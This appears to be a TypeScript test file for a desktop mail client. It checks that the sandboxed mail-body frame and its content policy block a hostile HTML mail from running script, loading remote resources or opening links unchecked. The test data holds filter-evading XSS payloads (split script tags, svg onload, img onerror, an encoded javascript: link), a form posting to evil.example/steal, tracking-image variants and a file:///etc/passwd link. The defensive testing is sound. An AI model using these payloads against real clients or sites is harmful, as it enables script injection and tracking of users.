// The mail body frame in the real host: the frame's sandbox and policy, not the
// HTML clean-up, keep a hostile mail from running or loading anything, and a
// link clicked in it goes to the system browser or nowhere.
import { copyFileSync, mkdtempSync, readFileSync, rmSync } from "node:fs";
import { createServer, type Server } from "node:https";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { build } from "esbuild";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { DesktopHost, type AppWindow } from "../../platform/host";
import { APP_ORIGIN } from "../../platform/app-server";
import { encodePng } from "../../platform/png";
import { createIpcRegistry } from "../../core/window/ipc-registry";
import { createFakeOsServices, type FakeOsServices } from "../../platform/os/fake-os-services";
import { createMailController, type MailClientLike } from "../../mail/mail-controller";
import { extractMailLinks } from "../../mail/mail-links";
import { createMailChannels } from "../../mail/mail-channels";
import { createMailAssetHandler, MAIL_ASSET_PREFIX } from "../../mail/mail-assets";
import { browserPath, ROOT } from "../support/build";
import { makeTestCertificates } from "../support/test-ca";
import { sampleRecord } from "../page-harness";

// Each payload is one the page's clean-up lets through.
const HOSTILE = `<p id="greeting">你好</p>
<scr<script>x</script>ipt>parent.__pwned = "script";</script>
<svg/onload="parent.__pwned = 'svg'"></svg>
<img/src="data:image/gif;base64,AAAA"/onerror="parent.__pwned = 'img'">
<img/src="https://evil.example/track.png">
<div style="background:url(https://evil.example/bg.png)">背景</div>
<link rel="stylesheet" href="https://evil.example/s.css">
<iframe src="https://evil.example/frame"></iframe>
<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">
<form action="https://evil.example/steal" method="post"><input name="q" value="1"><button id="go" type="submit">提交</button></form>
<a id="js" href="java&#x73;cript:parent.__pwned='link'">链接</a>
<a id="top" href="https://evil.example/top" target="_top">顶层</a>
<a id="pop" href="https://evil.example/pop" target="_blank">新窗口</a>`;

const PHOTO_ID = "attachment-0-0123456789abcdef";
const PHOTO = encodePng({ width: 2, height: 3, data: new Uint8Array(2 * 3 * 4).fill(200) });

/** The HTTPS stand-in of a sender's server on 127.0.0.1: every connection and request it gets. */
const certs = makeTestCertificates(["localhost"]);
const sender = { connections: 0, requests: [] as string[] };
let senderServer: Server;
let senderRoot = "";

// Every way a mail can name a picture, a sound or a style of its sender's server; `$` is that server.
const REMOTE_FORMS: Array<[string, string]> = [
  ["an image address without quotes", `<img src=$/unquoted.gif>`],
  ["an image address without a scheme", `<img src="//127.0.0.1:${"$PORT"}/no-scheme.gif">`],
  ["srcset", `<img srcset="$/srcset.gif 1x, $/srcset2.gif 2x">`],
  ["a picture source", `<picture><source srcset=$/source.gif><img alt="p"></picture>`],
  ["a background attribute", `<table background=$/table.gif><tr><td background="$/cell.gif">格</td></tr></table>`],
  ["CSS url() in a style", `<div style="background-image: url($/style.gif)">样式</div><p style='list-style: url("$/list.gif")'>列表</p>`],
  ["CSS url() in a style sheet the clean-up lets through", `<sty<style></style>le>@import url($/import.css); b { background: url($/sheet.gif) }</style><b>粗</b>`],
  ["an SVG image", `<svg width="10" height="10"><image href="$/svg.gif" width="10" height="10"/><image xlink:href="$/xlink.gif"/></svg>`],
  ["an image input", `<input type=image src=$/input.gif alt="i">`],
  ["a video poster and media", `<video poster=$/poster.gif src=$/video.mp4></video><audio src="$/audio.mp3" autoplay></audio>`],
  ["an embedded object", `<object data="$/object.svg"></object><embed src="$/embed.svg">`],
  ["a style sheet, icon and preload link", `<link rel=stylesheet href=$/link.css><link rel=icon href=$/icon.png><link rel=preload as=image href=$/preload.gif>`],
  ["a font", `<p style="font-family: x">字</p><sty<style></style>le>@font-face { font-family: x; src: url($/font.woff) }</style>`],
  ["a base address under relative images", `<base href="$/base/"><img src="relative.gif">`],
  ["a refresh", `<meta http-equiv=refresh content="0; url=$/refresh">`],
];

// Links a mail can hold, and where a click on each may lead: the system browser, after the student
// confirmed, for a public https address the back end offers, and nowhere for every other.
const LINKS_HTML = `<p>
<a id="plain" href="https://forms.example.com/apply?a=1&amp;b=2">报名表</a>
<a id="blank" href="https://forms.example.com/blank" target="_blank">新窗口</a>
<a id="top" href="https://forms.example.com/top" target="_top">顶层</a>
<a id="wrapped" href="https://forms.example.com/wrapped"><span id="inner">里面的字</span></a>
<a id="http" href="http://insecure.example.com/">明文</a>
<a id="mailto" href="mailto:teacher@wrenmoor.edu.cn">写信</a>
<a id="file" href="file:///etc/passwd">文件</a>
<a id="relative" href="/index.html">相对</a>
<a id="app" href="http://kestrin.localhost/index.html">程序</a>
<a id="loopback" href="https://127.0.0.1/admin">本机</a>
<a id="data" href="data:text/html,<p>x</p>">数据</a>
<a id="asset" href="ksn-mail://asset/7/attachment-0-0123456789abcdef">附件</a>
<a id="fragment" href="#end">跳到末尾</a>
<svg width="40" height="20"><a id="svg" href="https://forms.example.com/svg"><rect width="40" height="20"/></a></svg>
<svg width="40" height="20"><a id="xlink" xlink:href="https://forms.example.com/xlink"><rect width="40" height="20"/></a></svg>
<svg width="40" height="20"><a id="xlinkapp" xlink:href="/index.html"><rect width="40" height="20"/></a></svg>
<img id="mapped" usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==" width="40" height="20"><map name="m"><area id="area" shape="rect" coords="0,0,40,20" href="https://forms.example.com/area"></map>
<form id="form" action="https://forms.example.com/post" method="post"><button id="submit">提交</button></form>
</p><div style="height: 3000px"></div><p id="end">末尾</p>`;

function mailMessage(uid: string, subject: string, html: string, links: Array<{ id: string; label: string; host: string }> = []) {
  return {
    uid,
    from: [{ name: "陌生人", address: "stranger@evil.example" }],
    to: [],
    cc: [],
    replyTo: [],
    date: "2025-09-19T05:05:00.000Z",
    subject,
    text: "",
    html,
    links,
    attachments: uid === "5" ? [{ id: PHOTO_ID, name: "photo.png", size: PHOTO.length, contentType: "image/png", contentId: "", inline: true }] : [],
    contactCandidates: [],
    markedSeen: true,
    markSeenError: "",
  };
}

const messages = new Map<string, ReturnType<typeof mailMessage>>();
const remoteHtml = () => REMOTE_FORMS.map(([name, form]) => `<h4>${name}</h4>${form.replaceAll("$PORT", senderRoot.split(":").at(-1)!).replaceAll("$", senderRoot)}`).join("\n");
const offeredLinks = (uid: string, html: string) => extractMailLinks(uid, { html });

const client = {
  list: async () => ({
    items: [...messages.values()].map((entry) => ({ uid: entry.uid, from: entry.from, date: entry.date, subject: entry.subject, unread: true, hasAttachments: entry.attachments.length > 0, size: 10 })),
    unreadOnly: false,
    total: messages.size,
    cursor: 0,
    nextCursor: null,
  }),
  read: async (uid: string) => messages.get(String(uid)),
  contacts: async () => [],
  harvestContacts: async () => ({ scanned: [], folders: 0, contacts: [] }),
  attachment: async () => PHOTO,
  link: async (uid: string, id: string) => {
    const found = offeredLinks(String(uid), messages.get(String(uid))?.html ?? "").find((entry) => entry.id === id);
    if (!found) throw new Error("链接不存在或邮件内容已变化，请重新打开邮件");
    return found;
  },
} as unknown as MailClientLike;

let folder: string;
let profile: string;
let host: DesktopHost;
let main: AppWindow;
// Requests that left the renderer and reached the router, and why each foreign request failed.
const routed: string[] = [];
const failures = new Map<string, string>();
const opened: string[] = [];
const imagesAsked: string[] = [];
let os: FakeOsServices;

beforeAll(async () => {
  senderServer = createServer({ key: certs.key, cert: certs.cert }, (request, response) => {
    sender.requests.push(request.url ?? "");
    response.writeHead(404).end();
  });
  senderServer.on("connection", () => void (sender.connections += 1));
  await new Promise<void>((resolve) => senderServer.listen(0, "127.0.0.1", resolve));
  senderRoot = `https://127.0.0.1:${(senderServer.address() as AddressInfo).port}`;
  messages.set("5", mailMessage("5", "恶意邮件", HOSTILE));
  messages.set("6", mailMessage("6", "远程图片", remoteHtml()));
  messages.set("7", mailMessage("7", "链接", LINKS_HTML, offeredLinks("7", LINKS_HTML).map(({ id, label, host }) => ({ id, label, host }))));
  folder = mkdtempSync(join(tmpdir(), "ksn-mail-page-"));
  profile = mkdtempSync(join(tmpdir(), "ksn-mail-profile-"));
  await build({
    absWorkingDir: ROOT,
    entryPoints: { app: "shell/index.ts", "bridge-preload": "platform/page/bridge-preload.ts" },
    outdir: folder,
    bundle: true,
    platform: "browser",
    format: "iife",
    target: "chrome110",
    logLevel: "warning",
  });
  for (const file of ["index.html", "styles.css"]) copyFileSync(join(ROOT, "shell", file), join(folder, file));
  os = createFakeOsServices();
  const controller = createMailController({
    getClient: () => client,
    status: () => ({ saved: true }),
    revision: () => "{}",
    dialog: { messageBox: os.messageBox, files: os.dialogs },
    dataRoot: () => join(folder, "data"),
    openExternal: (url) => void opened.push(url),
    getLanguage: () => "zh-CN",
    fetchImage: async (url) => {
      imagesAsked.push(String(url));
      throw new Error("不加载本机或局域网地址的图片");
    },
  });
  const holder: { host?: DesktopHost } = {};
  const registry = createIpcRegistry({ getMainWindow: () => holder.host?.getMainWindow(), appOrigin: APP_ORIGIN });
  registry.handleAll({
    "system:version": () => "1.0.0",
    "data:get": () => sampleRecord(),
    "credentials:status": () => ({ supported: true, sites: {} }),
    "system:splash-state": () => ({ finished: true, bars: { school: { percent: 100 }, mail: { percent: 100 }, preload: { percent: 100 } } }),
    ...createMailChannels({ controller, publishMailSummary: () => undefined, warn: () => undefined, revision: () => "" }),
  });
  host = holder.host = await DesktopHost.launch({
    executablePath: browserPath(),
    profileDir: profile,
    headless: true,
    pageFolder: folder,
    preloadScript: readFileSync(join(folder, "bridge-preload.js"), "utf8"),
    openExternal: (url) => opened.push(url),
    onBridge: (sender, bridgeMessage) => registry.dispatch(sender, bridgeMessage),
    appPaths: new Map([[MAIL_ASSET_PREFIX, createMailAssetHandler({ bytes: controller.bytes })]]),
    splashColor: "#102d25",
    width: 1440,
    height: 900,
    minWidth: 1040,
    minHeight: 700,
  });
  main = await host.openMainWindow();
  await main.driverHandle();
  await main.page.route(
    (url) => url.origin !== APP_ORIGIN,
    (route) => {
      routed.push(route.request().url());
      return route.abort("blockedbyclient");
    },
  );
  main.page.on("requestfailed", (request) => void failures.set(request.url(), request.failure()?.errorText ?? ""));
  await main.loadApp();
  await main.page.waitForFunction(() => document.body?.dataset.initialized === "true");
}, 60_000);

afterAll(async () => {
  await host?.close();
  senderServer?.closeAllConnections();
  await new Promise((resolve) => senderServer?.close(resolve));
  if (folder) rmSync(folder, { recursive: true, force: true });
  if (profile) rmSync(profile, { recursive: true, force: true });
});

describe("a hostile mail in the real host", () => {
  it("runs nothing and loads nothing, although the clean-up let its payloads through", async () => {
    await main.page.evaluate(() => (window as unknown as { navigate: (route: string) => void }).navigate("mail"));
    await main.page.click('[data-mail-open="5"]');
    const frameElement = main.page.locator(".mail-preview-frame");
    await frameElement.waitFor();
    const srcdoc = (await frameElement.getAttribute("srcdoc"))!;
    expect(srcdoc).toContain(`<script>parent.__pwned = "script";</script>`);
    expect(srcdoc).toContain(`<svg/onload=`);
    expect(srcdoc).toContain("java&#x73;cript:");
    const body = main.page.frameLocator(".mail-preview-frame");
    expect(await body.locator("#greeting").innerText()).toBe("你好");
    await body.locator("#go").click();
    await body.locator("#js").click();
    await body.locator("#top").click();
    await body.locator("#pop").click();
    await main.page.waitForTimeout(500);
    const outcome = await main.page.evaluate(() => {
      const frame = document.querySelector(".mail-preview-frame") as HTMLIFrameElement;
      return {
        top: (window as unknown as { __pwned?: string }).__pwned ?? null,
        inner: (frame.contentWindow as unknown as { __pwned?: string } | null)?.__pwned ?? null,
        frameStillThere: frame.contentDocument?.getElementById("greeting")?.textContent ?? null,
        url: location.href,
      };
    });
    expect(outcome).toEqual({ top: null, inner: null, frameStillThere: "你好", url: `${APP_ORIGIN}/index.html` });
    expect(routed).toEqual([]);
    // The browser still reports the attempts it refused itself: each one was stopped by the policy.
    expect(failures.get("https://evil.example/track.png")).toBe("csp");
    expect([...failures.values()].filter((reason) => reason !== "csp")).toEqual([]);
    expect(opened).toEqual([]);
    expect(host.context.pages()).toHaveLength(1);
  });

  it("serves an attachment of the open mail under the reserved app path, and nothing else", async () => {
    const shown = await main.page.evaluate(async ([good, bad]) => {
      const load = (src: string) =>
        new Promise<number>((resolve) => {
          const image = new Image();
          image.onload = () => resolve(image.naturalHeight);
          image.onerror = () => resolve(-1);
          image.src = src;
        });
      return [await load(good!), await load(bad!)];
    }, [`${MAIL_ASSET_PREFIX}asset/5/${PHOTO_ID}`, `${MAIL_ASSET_PREFIX}asset/5/attachment-9-0000000000000000`]);
    expect(shown).toEqual([3, -1]);
  });
});

async function openMail(uid: string) {
  await main.page.evaluate(() => (window as unknown as { navigate: (route: string) => void }).navigate("mail"));
  await main.page.click(`[data-mail-open="${uid}"]`);
  await main.page.waitForFunction((shown) => document.querySelector(".mail-message h3")?.textContent === shown, messages.get(uid)!.subject);
  const frame = main.page.frameLocator(".mail-preview-frame");
  await frame.locator("body").waitFor();
  return frame;
}

const statusText = () => main.page.evaluate(() => document.querySelector(".mail-status")?.textContent ?? "");

/** Waits until the page has had every load of the body frame tried: the frame's document and its subresources are done. */
async function frameSettled(): Promise<void> {
  await main.page.waitForFunction(() => {
    const frame = document.querySelector(".mail-preview-frame") as HTMLIFrameElement | null;
    return frame?.contentDocument?.readyState === "complete";
  });
}

describe("keys pressed in a shown mail", () => {
  // The body frame runs no listener of its own: the browser's find bar, print dialog and developer tools
  // are kept from it by the page's guard all the same, and every other key is left as it is.
  it.each([
    ["Control+f", "kept from the browser"],
    ["Control+p", "kept from the browser"],
    ["F12", "kept from the browser"],
    ["Control+c", "left as it is"],
    ["a", "left as it is"],
  ])("%s is %s", async (key, outcome) => {
    await openMail("5");
    await frameSettled();
    await main.page.evaluate(() => {
      const shown = (document.querySelector(".mail-preview-frame") as HTMLIFrameElement).contentWindow!;
      const scope = window as unknown as { keysSeen: boolean[] };
      scope.keysSeen = [];
      shown.addEventListener("keydown", (event) => void (event.key === "Control" || scope.keysSeen.push(event.defaultPrevented)));
      (shown.document.querySelector("input[name=q]") as HTMLInputElement).focus();
    });
    await main.page.keyboard.press(key);
    expect(await main.page.evaluate(() => (window as unknown as { keysSeen: boolean[] }).keysSeen)).toEqual([outcome === "kept from the browser"]);
  });
});

describe("a mail naming its sender's server", () => {
  it("loads nothing from it in any form, before or after its images were fetched for the page", async () => {
    routed.length = 0;
    failures.clear();
    await openMail("6");
    await frameSettled();
    // The page asks the back end for the images' addresses, and a failed fetch leaves them as written.
    await expect.poll(() => imagesAsked.length).toBeGreaterThan(0);
    await main.page.waitForFunction(() => document.querySelectorAll(".mail-preview-frame").length === 1);
    await frameSettled();
    const tried = [...failures.keys()].filter((url) => url.startsWith(senderRoot));
    expect(tried.length).toBeGreaterThan(0);
    expect({ routed, reasons: [...new Set(tried.map((url) => failures.get(url)))], connections: sender.connections, requests: sender.requests }).toEqual({ routed: [], reasons: ["csp"], connections: 0, requests: [] });
  });
});

describe("a click on a link of a shown mail", () => {
  const plain = "https://forms.example.com/apply?a=1&b=2";
  const cases: Array<[string, (frame: ReturnType<typeof main.page.frameLocator>) => Promise<void>, string[]]> = [
    ["a plain https link", (frame) => frame.locator("#plain").click(), [plain]],
    ["the same link with Ctrl", (frame) => frame.locator("#plain").click({ modifiers: ["Control"] }), [plain]],
    ["the same link with Shift", (frame) => frame.locator("#plain").click({ modifiers: ["Shift"] }), [plain]],
    ["the same link with the middle button", (frame) => frame.locator("#plain").click({ button: "middle" }), [plain]],
    ["the same link by the keyboard", async (frame) => {
      await frame.locator("#plain").focus();
      await main.page.keyboard.press("Enter");
    }, [plain]],
    ["a link to a new window", (frame) => frame.locator("#blank").click(), ["https://forms.example.com/blank"]],
    ["a link to the top window", (frame) => frame.locator("#top").click(), ["https://forms.example.com/top"]],
    ["the words inside a link", (frame) => frame.locator("#inner").click(), ["https://forms.example.com/wrapped"]],
    ["an image-map area", (frame) => frame.locator("#mapped").click(), ["https://forms.example.com/area"]],
    ...["http", "mailto", "file", "relative", "app", "loopback", "data", "asset", "svg"].map(
      (id) => [`a link ${id === "svg" ? "inside an SVG picture" : `to a ${id} address`}`, (frame: ReturnType<typeof main.page.frameLocator>) => frame.locator(`#${id}`).click(), []] as [string, (frame: ReturnType<typeof main.page.frameLocator>) => Promise<void>, string[]],
    ),
    ...[["xlink", "an https address"], ["xlinkapp", "the program's own page"]].map(
      ([id, where]) => [`an SVG picture's xlink:href link to ${where}`, (frame: ReturnType<typeof main.page.frameLocator>) => frame.locator(`#${id}`).click(), []] as [string, (frame: ReturnType<typeof main.page.frameLocator>) => Promise<void>, string[]],
    ),
  ];

  it.each(cases)("%s opens in the system browser after the student confirms, or nowhere, and the page stays", async (_case, click, expected) => {
    const frame = await openMail("7");
    await frameSettled();
    opened.length = 0;
    routed.length = 0;
    const boxes = os.messageBoxes.length;
    if (expected.length) os.queueMessageBoxResponse(1);
    const frameUrl = await main.page.evaluate(() => (document.querySelector(".mail-preview-frame") as HTMLIFrameElement).contentWindow!.location.href);
    await click(frame);
    if (expected.length) await expect.poll(() => opened.length).toBe(expected.length);
    else await expect.poll(() => statusText()).toBe("这个链接不能从邮件里打开：只打开公开的 https 网址。");
    const after = await main.page.evaluate(() => ({
      url: location.href,
      frame: (document.querySelector(".mail-preview-frame") as HTMLIFrameElement).contentWindow!.location.href,
      body: (document.querySelector(".mail-preview-frame") as HTMLIFrameElement).contentDocument?.getElementById("end")?.textContent ?? null,
    }));
    expect({ opened, boxes: os.messageBoxes.length - boxes, after, routed, pages: host.context.pages().length }).toEqual({
      opened: expected,
      boxes: expected.length,
      after: { url: `${APP_ORIGIN}/index.html`, frame: frameUrl, body: "末尾" },
      routed: [],
      pages: 1,
    });
  });

  it("leaves a fragment link to move within the mail, and a form to send nothing", async () => {
    const frame = await openMail("7");
    await frameSettled();
    opened.length = 0;
    routed.length = 0;
    const inFrame = () =>
      main.page.evaluate(() => {
        const shown = (document.querySelector(".mail-preview-frame") as HTMLIFrameElement).contentWindow!;
        return { url: shown.location.href, scrolled: shown.scrollY > 0, end: shown.document.getElementById("end")?.textContent ?? null };
      });
    expect(await inFrame()).toEqual({ url: "about:srcdoc", scrolled: false, end: "末尾" });
    await frame.locator("#fragment").click();
    await expect.poll(inFrame).toEqual({ url: "about:srcdoc", scrolled: true, end: "末尾" });
    await frame.locator("#submit").click();
    expect({ opened, routed, status: await statusText(), pages: host.context.pages().length, frame: await inFrame() }).toEqual({
      opened: [],
      routed: [],
      status: "",
      pages: 1,
      frame: expect.objectContaining({ url: "about:srcdoc", end: "末尾" }),
    });
  });

  it("tells the student when the back end cannot open the link", async () => {
    const frame = await openMail("7");
    await frameSettled();
    opened.length = 0;
    const offered = messages.get("7")!;
    // The mail changed on the server since it was read: its links are no longer the ones offered.
    messages.set("7", { ...offered, html: "<p>已更改</p>" });
    const boxes = os.messageBoxes.length;
    try {
      await frame.locator("#plain").click();
      await expect.poll(() => main.page.evaluate(() => document.querySelector(".mail-status.error")?.textContent ?? "")).toBe("无法打开邮件链接，请稍后重试");
      expect({ opened, boxes: os.messageBoxes.length - boxes }).toEqual({ opened: [], boxes: 0 });
    } finally {
      messages.set("7", offered);
    }
  });
});
